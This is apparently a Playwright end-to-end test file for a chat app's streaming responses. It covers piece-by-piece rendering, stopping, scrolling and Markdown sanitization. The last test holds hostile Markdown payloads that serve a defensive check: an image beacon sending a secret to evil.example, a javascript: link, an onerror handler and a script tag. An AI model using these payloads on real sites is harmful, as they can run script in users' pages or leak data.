// Answers that stream in, in Chromium on the built app. The page talks to the
// fake services on loopback directly (named the way test builds of the shell
// name them), so each piece reaches the page when the fake writes it; every
// other address outside the app is refused and written down.
import { expect, test, type Page } from '@playwright/test';
import type { ServerResponse } from 'node:http';
import { startFakeService, replyJson, type FakeService } from '../testing/fakeService';
import { sse } from '../testing/fakeStreamingServer';
import { collectPageErrors } from '../testing/pageErrors';
import { skipOnboarding } from '../testing/outsideServices';

const APP_ORIGIN = `http://127.0.0.1:${process.env.CORVANTA_PREVIEW_PORT}`;

let anthropic: FakeService;
let proxy: FakeService;
let knowledge: FakeService;

test.beforeAll(async () => {
  [anthropic, proxy, knowledge] = (await Promise.all([1, 2, 3].map(() => startFakeService({ cors: true })))) as [FakeService, FakeService, FakeService];
});

test.afterAll(async () => {
  await Promise.all([anthropic?.close(), proxy?.close(), knowledge?.close()]);
});

test.beforeEach(() => {
  for (const service of [anthropic, proxy, knowledge]) service.reset();
  knowledge.answer(replyJson({ articles: [], version: 0 }));
});

const start = sse({ type: 'message_start', message: { model: 'claude-opus-4-20250514', usage: { input_tokens: 5, output_tokens: 0 } } }, 'message_start');
const piece = (text: string) => sse({ type: 'content_block_delta', index: 0, delta: { type: 'text_delta', text } }, 'content_block_delta');
const end = sse({ type: 'message_delta', usage: { output_tokens: 9 } }, 'message_delta') + sse({ type: 'message_stop' }, 'message_stop');

/**
 * Anthropic streaming `pieces` one write at a time, each after the test lets
 * it go (`next()`); `finish()` writes the end. Tells when the page hung up.
 */
function scriptedStream(pieces: string[]) {
  const waiting: (() => void)[] = [];
  let hungUp = false;
  const turn = () => new Promise<void>((resolve) => waiting.push(resolve));
  anthropic.answer(async (_request, response: ServerResponse) => {
    response.on('close', () => (hungUp = !response.writableFinished));
    response.writeHead(200, { 'Content-Type': 'text/event-stream' });
    response.write(start);
    for (const text of pieces) {
      await turn();
      if (response.destroyed) return;
      response.write(piece(text));
    }
    await turn();
    if (!response.destroyed) response.end(end);
  });
  return {
    next: async () => {
      await expect.poll(() => waiting.length).toBe(1);
      waiting.shift()!();
    },
    hungUp: () => hungUp,
  };
}

/** The app with its services pointed at the fakes; returns the outside addresses it tried. */
async function openChat(page: Page): Promise<string[]> {
  const refused: string[] = [];
  await skipOnboarding(page);
  await page.addInitScript(
    ({ services }) => {
      if (!sessionStorage.getItem('seeded')) {
        sessionStorage.setItem('seeded', '1');
        localStorage.setItem('cv_settings_anthropic_api_key', 'sk-ant-e2e');
      }
      (window as { __CORVANTA__?: unknown }).__CORVANTA__ = { testServices: services };
    },
    { services: { anthropicBaseUrl: anthropic.url, proxyBaseUrl: proxy.url, knowledgeBaseUrl: knowledge.url } },
  );
  const fakes = [anthropic, proxy, knowledge].map((fake) => `${fake.url}/`);
  await page.route('**/*', (route) => {
    const url = route.request().url();
    if (url.startsWith(`${APP_ORIGIN}/`) || fakes.some((base) => url.startsWith(base))) return route.continue();
    refused.push(url);
    return route.abort('blockedbyclient');
  });
  await page.goto('/');
  await expect(page.getByText(/^● /)).toBeVisible();
  return refused;
}

const field = (page: Page) => page.getByRole('textbox', { name: 'Message' });
const answers = (page: Page) => page.locator('.cv-bubble-assistant');

test.describe('answers that stream in', () => {
  test('the bubble grows piece by piece; Escape stops it, and the text so far stays, stored and marked, also after a reload', async ({ page }) => {
    const errors = collectPageErrors(page);
    const server = scriptedStream(['Here is **the', ' plan**:\n\n1. Wake', ' up\n2. Breakfast']);
    await openChat(page);
    await field(page).fill('plan my day');
    await field(page).press('Control+Enter');
    const stop = page.getByRole('button', { name: 'Stop answer' });
    await expect(stop).toBeVisible();
    await expect(page.getByRole('status', { name: 'Corvanta is typing' })).toBeVisible();

    await server.next();
    const live = answers(page).last();
    await expect(live).toHaveText('Here is **the');
    await expect(page.getByRole('status', { name: 'Corvanta is typing' })).toHaveCount(0);
    await server.next();
    await expect(live.locator('strong')).toHaveText('the plan');
    await expect(live.locator('ol li')).toHaveText(['Wake']);
    await server.next();
    await expect(live.locator('ol li')).toHaveText(['Wake up', 'Breakfast']);
    await page.screenshot({ path: '.out/screens/chat-streaming.png' });

    await field(page).press('Escape');
    await expect(stop).toHaveCount(0);
    await expect.poll(() => server.hungUp()).toBe(true);
    const stopped = page.locator('.cv-row-assistant').last();
    await expect(stopped.locator('.cv-meta')).toContainText('· stopped');
    await expect(stopped.locator('ol li')).toHaveText(['Wake up', 'Breakfast']);
    await page.screenshot({ path: '.out/screens/chat-stopped.png' });

    // After a restart the answer still says it was stopped.
    await page.reload();
    await expect(answers(page).last().locator('ol li')).toHaveText(['Wake up', 'Breakfast']);
    await expect(page.locator('.cv-row-assistant').last().locator('.cv-meta')).toContainText('· stopped');
    expect(errors).toEqual([]);
  });

  test('a finished stream ends as the whole answer in the same bubble, and the stop button gives way to send', async ({ page }) => {
    const server = scriptedStream(['All ', 'done.']);
    await openChat(page);
    await field(page).fill('hello');
    await page.getByRole('button', { name: 'Send' }).click();
    await server.next();
    await server.next();
    await expect(answers(page).last()).toHaveText('All done.');
    // The bubble drawn while the answer arrived stays: the finished answer is not drawn afresh.
    const growing = await answers(page).last().elementHandle();
    await server.next();
    await expect(answers(page).last()).not.toHaveClass(/cv-live/);
    expect(await growing.evaluate((element) => element.isConnected)).toBe(true);
    await expect(answers(page).last()).toHaveText('All done.');
    await expect(page.locator('.cv-row-assistant').last().locator('.cv-meta')).toContainText('claude-opus-4-20250514');
    await expect(page.locator('.cv-row-assistant').last().locator('.cv-meta')).not.toContainText('stopped');
    await expect(page.getByRole('button', { name: 'Stop answer' })).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'Voice input' })).toBeVisible();
  });

  test('the list follows the growing answer down until the user scrolls up to read', async ({ page }) => {
    const lines = (from: number) => Array.from({ length: 12 }, (_, i) => `Line ${from + i}\n\n`).join('');
    const server = scriptedStream([lines(0), lines(12), lines(24), lines(36)]);
    await openChat(page);
    await field(page).fill('a long one');
    await field(page).press('Control+Enter');
    const list = page.getByRole('log', { name: 'Conversation' });
    const distanceFromEnd = () => list.evaluate((element) => element.scrollHeight - element.scrollTop - element.clientHeight);
    await server.next();
    await server.next();
    await expect(answers(page).last()).toContainText('Line 23');
    await expect.poll(distanceFromEnd).toBeLessThan(5);

    await list.evaluate((element) => element.scrollTo({ top: 0 }));
    await expect.poll(() => list.evaluate((element) => element.scrollTop)).toBe(0);
    await server.next();
    await expect(answers(page).last()).toContainText('Line 35');
    expect(await list.evaluate((element) => element.scrollTop)).toBe(0);

    await list.evaluate((element) => element.scrollTo({ top: element.scrollHeight }));
    await server.next();
    await expect(answers(page).last()).toContainText('Line 47');
    await expect.poll(distanceFromEnd).toBeLessThan(5);
    await server.next();
  });

  test('hostile Markdown arriving piece by piece runs nothing and loads nothing at any moment', async ({ page }) => {
    const hostile = [
      '![leak](https://evil.exa',
      'mple/p.png?secret=1) and [js](javascr',
      'ipt:window.__pwned=1) <img src="https://evil.example/i" onerr',
      'or="window.__pwned=2"> <scr',
      'ipt>window.__pwned=3</script> [fine](https://example.com/ok)',
    ];
    const server = scriptedStream(hostile);
    await page.addInitScript(() => {
      // Every element or attribute that could run or load, the moment it appears anywhere.
      const seen: string[] = [];
      (window as { __seen?: string[] }).__seen = seen;
      new MutationObserver((records) => {
        for (const record of records) {
          for (const node of Array.from(record.addedNodes)) {
            if (!(node instanceof Element)) continue;
            for (const element of [node, ...Array.from(node.querySelectorAll('*'))]) {
              if (/^(img|script|iframe|svg|object|embed|style|link)$/i.test(element.tagName)) seen.push(element.tagName);
              for (const attribute of Array.from(element.attributes)) if (/^on/i.test(attribute.name)) seen.push(attribute.name);
            }
          }
        }
      }).observe(document, { childList: true, subtree: true });
    });
    const refused = await openChat(page);
    const before = await page.evaluate(() => (window as { __seen?: string[] }).__seen!.length);
    await field(page).fill('show me');
    await field(page).press('Control+Enter');
    for (let i = 0; i <= hostile.length; i += 1) await server.next();
    const answer = answers(page).last();
    await expect(answer.getByRole('link', { name: 'fine' })).toBeVisible();

    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
    expect(await page.evaluate((from) => (window as { __seen?: string[] }).__seen!.slice(from), before)).toEqual([]);
    const hrefs = await answer.locator('a').evaluateAll((links) => links.map((a) => a.getAttribute('href') ?? ''));
    expect(hrefs.filter((href) => !/^https:\/\//.test(href))).toEqual([]);
    await expect(answer.getByRole('link', { name: /leak \(https:\/\/evil\.example\/p\.png\?secret=1\)/ })).toBeVisible();
    expect(refused).toEqual([]);
  });
});
